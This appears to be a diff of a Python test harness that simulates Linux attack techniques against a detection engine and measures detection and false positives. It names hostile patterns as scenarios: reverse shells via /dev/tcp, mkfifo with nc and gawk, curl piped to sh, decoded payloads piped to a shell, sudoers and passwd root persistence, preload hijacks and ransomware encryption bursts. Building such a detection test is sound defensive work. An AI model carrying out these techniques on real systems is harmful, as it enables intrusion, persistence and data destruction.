-    ("systemd service unit", "T1543.002", "Persistence", "T1543.002", "high", s_systemd_service),
-    ("systemd user timer", "T1053.006", "Persistence", "T1053.006", "high", s_systemd_timer),
-    ("XDG autostart entry", "T1547.013", "Persistence", "T1547.013", "high", s_autostart),
-    ("~/.bashrc append", "T1546.004", "Persistence", "T1546.004", "high", s_bashrc),
-    ("/etc/profile.d script", "T1546.004", "Persistence", "T1546.004", "high", s_profile_d),
-    ("SSH authorized_keys", "T1098.004", "Persistence", "T1098.004", "high", s_authorized_keys),
-    ("ld.so.preload", "T1574.006", "Persistence", "T1574.006", "critical", s_ld_preload),
-    ("rc.local", "T1037.004", "Persistence", "T1037.004", "high", s_rc_local),
-    ("hosts tampering", "T1565.001", "DNS", "T1565.001", "high", s_hosts),
-    ("resolver hijack", "T1557", "DNS", "T1557", "medium", s_resolv),
-    ("nsswitch module", "T1574", "DNS", "T1574", "medium", s_nsswitch),
-    ("look-up to a rogue resolver", "T1071.004", "DNS", "T1071.004", "medium", s_rogue_resolver),
-    ("burst encryption of 50 files", "T1486", "Files", "T1486", "critical", s_burst),
-    ("suid bit", "T1548.001", "Files", "T1548.001", "high", s_suid),
-    ("history clearing", "T1070.003", "Files", "T1070.003", "medium", s_history),
-    ("/dev/shm execution", "T1105", "Process", "T1105", "high", s_dev_shm),
-    ("reverse shell", "T1059.004", "Process", "T1059.004", "critical", s_reverse_shell),
-    ("fileless (deleted binary)", "T1070.004", "Process", "T1070.004", "high", s_fileless),
-    ("encoded shell", "T1140", "Process", "T1140", "high", s_encoded_shell),
-    ("LD_PRELOAD in environment", "T1574.006", "Process", "T1574.006", "high", s_ld_preload_env),
-    ("socat executing a shell", "T1059", "Process", "T1059", "high", s_socat_exec),
+    # Persistence
+    S("cron.d drop-in", "T1053.003", "Persistence", "Cron job added", "high", s_cron_d),
+    S("/etc/crontab append", "T1053.003", "Persistence", "Cron job added", "high", s_crontab),
+    S("user crontab", "T1053.003", "Persistence", "Cron job added", "high", s_user_crontab),
+    S("at job", "T1053.002", "Persistence", "At job added", "high", s_at_job),
+    S("systemd service unit", "T1543.002", "Persistence", "Systemd unit added", "high", s_systemd_service),
+    S("systemd user timer", "T1053.006", "Persistence", "Systemd timer added", "high", s_systemd_timer),
+    S("user unit in ~/.config/systemd/user", "T1543.002", "Persistence", "Systemd unit added", "high", s_user_unit_config),
+    S("user unit in ~/.local/share/systemd/user", "T1543.002", "Persistence", "Systemd unit added", "high", s_user_unit_share),
+    S("XDG autostart entry", "T1547.013", "Persistence", "Autostart entry added", "high", s_autostart),
+    S("~/.bashrc reverse shell line", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_bashrc),
+    S("~/.bash_logout", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_bash_logout),
+    S("/etc/profile.d script", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_profile_d),
+    S("/etc/update-motd.d script", "T1037", "Persistence", "Login message script added", "high", s_motd),
+    S("uid-0 line in /etc/passwd", "T1136.001", "Persistence", "Root account added", "critical", s_passwd_root),
+    S("sudoers.d NOPASSWD drop-in", "T1548.003", "Persistence", "Sudo rule added", "critical", s_sudoers_d),
+    S("ld.so.conf.d search path", "T1574.006", "Persistence", "Library search path added", "high", s_ld_so_conf),
+    S("SSH authorized_keys", "T1098.004", "Persistence", "SSH key authorised", "high", s_authorized_keys),
+    S("ld.so.preload", "T1574.006", "Persistence", "Library preload added", "critical", s_ld_preload),
+    S("rc.local", "T1037.004", "Persistence", "Boot script changed", "high", s_rc_local),
+    S("cron job by a program named apt-get holding dpkg's lock", "T1053.003", "Persistence", "Cron job added", "high",
+      s_fake_apt),
+    # DNS
+    S("hosts tampering", "T1565.001", "DNS", "Well-known domain redirected", "high", s_hosts),
+    S("hosts redirect of a sign-in domain", "T1565.001", "DNS", "Well-known domain redirected", "high", s_hosts_signin),
+    S("resolver changed in the file resolv.conf links to", "T1557", "DNS", "Resolver changed", "medium", s_resolv_linked),
+    S("resolver hijack", "T1557", "DNS", "Resolver changed", "medium", s_resolv, phase=2),
+    S("nsswitch module", "T1574", "DNS", "Name service switch changed", "medium", s_nsswitch),
+    S("look-up to a rogue resolver", "T1071.004", "DNS", "Look-up to an unknown resolver", "medium", s_rogue_resolver),
+    # Ransomware and files
+    S("openssl encryption of 50 files, one process each", "T1486", "Files", "Ransomware burst", "critical", s_burst),
+    S("encryption in a staging folder, then renamed in", "T1486", "Files", "Ransomware burst", "critical", s_staging),
+    S("one file every 0.55 s", "T1486", "Files", "Ransomware burst", "critical", s_pace),
+    S("intermittent encryption (4 KiB of every 16 KiB)", "T1486", "Files", "Ransomware burst", "critical", s_intermittent),
+    S("base64-encoded ciphertext", "T1486", "Files", "Ransomware burst", "critical", s_base64_cipher),
+    S("set-uid bit", "T1548.001", "Files", "Set-user-ID program created", "high", s_suid),
+    S("history clearing", "T1070.003", "Files", "Shell history cleared", "medium", s_history),
+    # Execution
+    S("/dev/shm execution", "T1105", "Process", "Program run from shared memory", "critical", s_dev_shm),
+    S("/run/lock execution", "T1105", "Process", "Program run from a world-writable folder", "high", s_run_lock),
+    S("ld-linux-x86-64.so.2 /dev/shm/x", "T1105", "Process", "Program run from shared memory", "critical", s_loader),
+    S("#! script run from /dev/shm", "T1105", "Process", "Program run from shared memory", "critical", s_shebang),
+    S("fileless (deleted binary)", "T1070.004", "Process", "Program running from a deleted file", "critical", s_fileless),
+    S("self-deleting binary under /opt", "T1070.004", "Process", "Program running from a deleted file", "critical",
+      s_self_deleting_opt),
+    S("sealed memfd run by a program that is no container runtime", "T1620", "Process",
+      "Fileless program running from memory", "critical", s_sealed_memfd),
+    S("renamed copy of bash in a home folder", "T1036.003", "Process", "Renamed copy of a system program", "high",
+      s_renamed_bash),
+    # Reverse shells
+    S("reverse shell (bash -i >& /dev/tcp)", "T1059.004", "Process", "Reverse shell", "critical", s_reverse_shell),
+    S("UDP reverse shell (bash -i >& /dev/udp)", "T1059.004", "Process", "Reverse shell", "critical", s_udp_shell),
+    S("UDP beacon to a callback port", "T1571", "Network", "UDP Connection to callback port 4444", "high", s_udp_beacon,
+      bpf=True),
+    S("bash exec 5<>/dev/tcp with a while-read loop", "T1059.004", "Process", "Shell connected to a remote peer", "high",
+      s_dev_tcp_loop),
+    S("mkfifo + sh -i + nc without -e", "T1059.004", "Process", "Shell driven over a network channel", "critical",
+      s_fifo_nc),
+    S("python command loop over subprocess", "T1059", "Process", "Shell commands run for a network peer", "critical",
+      s_python_loop),
+    S("python pty relay leaving its own stdio alone", "T1059.004", "Process", "Shell driven over a network channel",
+      "critical", s_python_pty),
+    S("ruby fork + IO.popen", "T1059", "Process", "Shell commands run for a network peer", "critical", s_ruby),
+    S("gawk /inet/tcp", "T1059", "Process", "Shell commands run for a network peer", "critical", s_gawk),
+    S("socat executing a shell", "T1059", "Process", "Network relay executing a program", "high", s_socat_exec),
+    # Download and decode
+    S("encoded shell (base64 -d | sh)", "T1140", "Process", "Decoded payload piped into a shell", "high", s_encoded_shell),
+    S("xxd -r -p | sh", "T1140", "Process", "Decoded payload piped into a shell", "high", s_xxd_shell),
+    S("curl | sh", "T1105", "Process", "Download piped into a shell", "high", s_curl_pipe),
+    S('sh -c "$(curl …)"', "T1105", "Process", "Downloaded or decoded text run as a program", "high", s_curl_subst,
+      bpf=True),
+    S("bash <(curl …)", "T1105", "Process", "Downloaded or decoded text run as a program", "high", s_curl_procsub,
+      bpf=True),
+    S("curl -o /tmp/x.sh && sh /tmp/x.sh", "T1105", "Process", "Program run from a world-writable folder", "high",
+      s_curl_file),
+    S("python3 -c 'exec(b64decode(…))'", "T1140", "Process", "Decoded code run by an interpreter", "high", s_python_b64),
+    # Loader
+    S("LD_PRELOAD in the environment", "T1574.006", "Process", "LD_PRELOAD in a new process", "high", s_ld_preload_env),
+    S("LD_AUDIT in the environment", "T1574.006", "Process", "LD_AUDIT in a new process", "high", s_ld_audit),
+    S("preload library that wipes LD_PRELOAD", "T1574.006", "Process", "LD_PRELOAD in a new process", "high",
+      s_preload_wipes_itself, bpf=True),
 ]
 
 
@@ -334,16 +829,33 @@ def benign_build(lab):
     for i in range(12):
         write(f"{d}/m{i}.c", f"int f{i}(int x) {{ return x * {i} + 1; }}\n")
     write(f"{d}/main.c", "int f0(int);\nint main(void) { return f0(0) - 1; }\n")
-    objs = []
-    for src in sorted(os.listdir(d)):
-        if src.endswith(".c"):
-            o = os.path.join(d, src[:-2] + ".o")
-            subprocess.run(["cc", "-O2", "-c", os.path.join(d, src), "-o", o], check=True)
-            objs.append(o)
-    subprocess.run(["cc", "-o", os.path.join(d, "app")] + objs, check=True)
+    write(f"{d}/Makefile", "OBJS=$(patsubst %.c,%.o,$(wildcard *.c))\napp: $(OBJS)\n\tcc -o $@ $^\n%.o: %.c\n\tcc -O2 -c $< -o $@\n")
+    subprocess.run(["make", "-s", "-j2", "-C", d], check=True, stdout=subprocess.DEVNULL)
     subprocess.run([os.path.join(d, "app")], check=True)
-    subprocess.run(["tar", "czf", os.path.join(d, "src.tar.gz"), "-C", d] + [f for f in os.listdir(d) if f.endswith(".c")],
-                   check=True)
+
+def benign_archives(lab):
+    """Compressors at work on the watched folder: gzip -r of 200 logs, a
+    tarball, xz and zstd."""
+    logs = os.path.join(lab.docs, "logs")
+    os.makedirs(logs, exist_ok=True)
+    rnd = random.Random(7)
+    for i in range(200):
+        lines = "".join(f"2024-05-{i % 28 + 1:02d} 12:{j % 60:02d} service[{rnd.randint(100, 999)}]: request {j} ok\n"
+                        for j in range(120))
+        write(f"{logs}/app-{i:03d}.log", lines)
+    subprocess.run(["gzip", "-r", logs], check=True)
+    subprocess.run(["tar", "czf", os.path.join(lab.docs, "logs.tar.gz"), "-C", lab.docs, "logs", "tinyproj"], check=True)
+    subprocess.run(["tar", "cf", os.path.join(lab.docs, "notes.tar"), "-C", lab.docs, "tinyproj"], check=True)
+    if shutil.which("xz"):
+        subprocess.run(["xz", "-T1", os.path.join(lab.docs, "notes.tar")], check=True)
+    if shutil.which("zstd"):
+        bundle = os.path.join(lab.docs, "bundle.tar")
+        subprocess.run(["tar", "cf", bundle, "-C", lab.docs, "logs"], check=True)
+        subprocess.run(["zstd", "-q", "--rm", bundle], check=True)
+
+def benign_alias(lab):
+    write(f"{lab.home}/.bashrc", "alias gs='git status'\n", append=True)
+    write(f"{lab.home}/.bashrc", 'export PATH="$HOME/.local/bin:$PATH"\n', append=True)
 
 def benign_unit_tests(lab):
     tests = os.path.join(os.path.dirname(lab.engine_bin), "engine_sentinel_tests")
@@ -383,79 +895,174 @@ def benign_editing(lab):
         p = f"{d}/note-{i % 5}.md"
         write(f"{p}.swp", f"# Note {i}\n" + "Some words typed by a person. " * (i + 1) + "\n")
         os.replace(f"{p}.swp", p)
-        time.sleep(1.0)
+        time.sleep(0.6)
 
 BENIGN = [
-    ("build a small C project in the watched folder", benign_build),
+    ("build a small C project with make in the watched folder", benign_build),
+    ("gzip -r 200 logs, tar czf, xz and zstd in the watched folder", benign_archives),
+    ("add an alias and a PATH entry to ~/.bashrc", benign_alias),
     ("run unit tests", benign_unit_tests),
     ("install and remove a Debian package (in the root prefix)", benign_dpkg),
-    ("edit files at a human rate in the watched folder", benign_editing),
 ]
+
+
+# ---- the engine's own files taken away -------------------------------------
+
+def r_threshold(lab):
+    cfg = {"auto_response_enabled": True, "auto_response_min_severity": "Urgent", "watch_dirs": [lab.docs]}
+    write(f"{lab.data}/Tarnwick.config.json", json.dumps(cfg, indent=2))
+    return "\"Urgent\""
+
+def trigger(lab, name):
+    """Something the engine must log: a cron job."""
+    write(f"{lab.root}/etc/cron.d/{name}", "@hourly root /var/tmp/.x\n")
+
+def r_log_link(lab):
+    os.remove(lab.log)
+    os.symlink("/dev/null", lab.log)
+    trigger(lab, "after-link")
+    return "symbolic link"
+
+def r_log_immutable(lab):
+    if os.geteuid() != 0:
+        return None, "needs root"
+    FS_IOC_GETFLAGS, FS_IOC_SETFLAGS, FS_IMMUTABLE_FL = 0x80086601, 0x40086602, 0x10
+    fd = os.open(lab.log, os.O_RDONLY)
+    try:
+        flags = struct.unpack("l", fcntl.ioctl(fd, FS_IOC_GETFLAGS, struct.pack("l", 0)))[0]
+        fcntl.ioctl(fd, FS_IOC_SETFLAGS, struct.pack("l", flags | FS_IMMUTABLE_FL))
+    finally:
+        os.close(fd)
+    trigger(lab, "after-immutable")
+    return "immutable"
+
+def r_folder_gone(lab):
+    shutil.rmtree(lab.data)
+    return "deleted"
+
+ROBUSTNESS = [
+    S("auto_response_min_severity outside the four severities", "—", "System", "Configuration rejected", "medium",
+      r_threshold),
+    S("alert log replaced by a link to /dev/null", "T1562.001", "Files", "Alert log tampered with", "high", r_log_link),
+    S("alert log made immutable", "T1562.001", "Files", "Alert log tampered with", "high", r_log_immutable),
+    S("data folder deleted", "T1562.001", "Files", "Engine data folder tampered with", "high", r_folder_gone),
+]
+
+
+def matches(s, a):
+    if a.get("source") != s.source or a.get("title") != s.title:
+        return False
+    if SEV.index(a.get("severity", "info")) < SEV.index(s.min_sev):
+        return False
+    if s.tech != "—" and technique_of(a) != s.tech:
+        return False
+    return s.needle is None or s.needle in a.get("detail", "")
+
+
+def run_phase(lab, scenarios, wait):
+    """Starts every scenario at once and waits for all their findings."""
+    for s in scenarios:
+        res = s.act(lab)
+        if isinstance(res, tuple):
+            s.needle, s.note = None, res[1]
+            s.got = None
+            s.skipped = True
+        else:
+            s.needle = res
+            s.skipped = False
+    pending = [s for s in scenarios if not s.skipped]
+    deadline = time.time() + wait
+    # Those this path does not require are waited for only while a
+    # required one still is.
+    while any(lab.bpf or not s.bpf for s in pending) and time.time() < deadline:
+        time.sleep(0.2)
+        for a in lab.read_new():
+            for s in list(pending):
+                if matches(s, a):
+                    s.got = a
+                    pending.remove(s)
 
 
 def main():
     ap = argparse.ArgumentParser()
-    ap.add_argument("--engine", default=os.path.join(REPO, "build", "sentinels", "bin", "Tarnwick_engine"))
+    ap.add_argument("--engine", default=os.path.join(REPO, "build", "default", "bin", "Tarnwick_engine"))
+    ap.add_argument("--no-bpf", action="store_true", help="run the engine on its fallback path")
     ap.add_argument("--keep", action="store_true", help="keep the temporary folder")
-    ap.add_argument("--wait", type=float, default=8.0, help="seconds to wait for each finding")
+    ap.add_argument("--wait", type=float, default=30.0, help="seconds to wait for the findings of a phase")
     opt = ap.parse_args()
     if not os.path.exists(opt.engine):
         raise SystemExit(f"no engine at {opt.engine}; build the Tarnwick_engine target first")
 
-    lab = Lab(opt.engine, opt.keep)
+    lab = Lab(opt.engine, opt.keep, not opt.no_bpf)
     lab.build_tree()
     t0 = time.time()
-    rows = []
     fps = []
+    benign_secs = 0
     try:
+        lab.http_port = lab.serve_http({
+            "pipe.sh": "sleep 3.2\n", "subst.sh": "sleep 3.41\n", "procsub.sh": "sleep 3.5\n",
+            "file.sh": "sleep 3.6\n"})
         lab.start_engine()
+        uses_bpf = "(BPF)" in lab.start_finding
+        if lab.bpf and not uses_bpf:
+            print("The engine could not load its kernel event programs here; nothing to measure on this path.")
+            lab.stop()
+            return SKIP
         lab.read_new()
-        for name, tech, source, want_tech, min_sev, act in SCENARIOS:
-            note = act(lab) or ""
-            got = None
-            deadline = time.time() + opt.wait
-            pool = []
-            while time.time() < deadline and got is None:
-                time.sleep(0.25)
-                pool += lab.read_new()
-                for a in pool:
-                    if (a.get("source") == source and technique_of(a) == want_tech
-                            and SEV.index(a.get("severity", "info")) >= SEV.index(min_sev)):
-                        got = a
-                        break
-            rows.append((name, tech, source, min_sev, got, note, pool))
+        for phase in (1, 2):
+            run_phase(lab, [s for s in SCENARIOS if s.phase == phase], opt.wait)
         # Let the scenarios' processes end before the benign phase starts.
-        for c in lab.children:
-            if c.poll() is None:
-                c.kill()
-                c.wait()
+        lab.stop_children()
         lab.settle()
         lab.read_new()
         b0 = time.time()
+        editing = threading.Thread(target=benign_editing, args=(lab,), daemon=True)
+        editing.start()
         for name, act in BENIGN:
             act(lab)
+        editing.join()
         lab.settle()
         benign_secs = time.time() - b0
         for a in lab.read_new():
             if a.get("source") != "System" and SEV.index(a.get("severity", "info")) > SEV.index("low"):
                 fps.append(a)
+        for s in ROBUSTNESS:
+            run_phase(lab, [s], 10.0)
     finally:
         lab.stop()
 
-    print("| Technique | Scenario | Expected | Detected | Finding |")
-    print("|---|---|---|---|---|")
-    for name, tech, source, min_sev, got, note, _ in rows:
-        found = f"{got['title']} ({got['severity']})" if got else (note or "—")
-        print(f"| {tech} | {name} | {source}, ≥ {min_sev} | {'yes' if got else 'NO'} | {found} |")
-    detected = sum(1 for r in rows if r[4])
+    path = "kernel event programs (BPF)" if lab.bpf else "fallback (process connector and /proc)"
+    print(f"Engine path: {path}")
     print()
-    print(f"Detected: {detected}/{len(rows)} scenarios")
-    print(f"Benign workload: {len(BENIGN)} parts in {benign_secs:.0f} s; "
-          f"false positives above low: {len(fps)}")
+    print("| Technique | Scenario | Needs BPF | Expected | Detected | Finding |")
+    print("|---|---|---|---|---|---|")
+    missed = 0
+    required = 0
+    detected = 0
+    for s in SCENARIOS + ROBUSTNESS:
+        need = s.bpf and not lab.bpf
+        if s.got:
+            det = "yes"
+            detected += 1
+        elif s.skipped:
+            det = f"skipped ({s.note})"
+        elif need:
+            det = "not required"
+        else:
+            det = "NO"
+        if not need and not s.skipped:
+            required += 1
+            missed += 0 if s.got else 1
+        found = f"{s.got['title']} ({s.got['severity']})" if s.got else "—"
+        print(f"| {s.tech} | {s.name} | {'yes' if s.bpf else '—'} | {s.source}, ≥ {s.min_sev} | {det} | {found} |")
+    print()
+    print(f"Detected: {detected}/{len(SCENARIOS) + len(ROBUSTNESS)} scenarios; required on this path: "
+          f"{required - missed}/{required}")
+    print(f"Benign workload: {len(BENIGN) + 1} parts in {benign_secs:.0f} s; false positives above low: {len(fps)}")
     for a in fps:
         print(f"  FP: {a.get('source')} {a.get('severity')} {a.get('title')}: {a.get('detail', '').splitlines()[:3]}")
     print(f"Whole run: {time.time() - t0:.0f} s")
-    return 0 if detected == len(rows) and not fps else 1
+    return 0 if missed == 0 and not fps else 1
 
 
 if __name__ == "__main__":
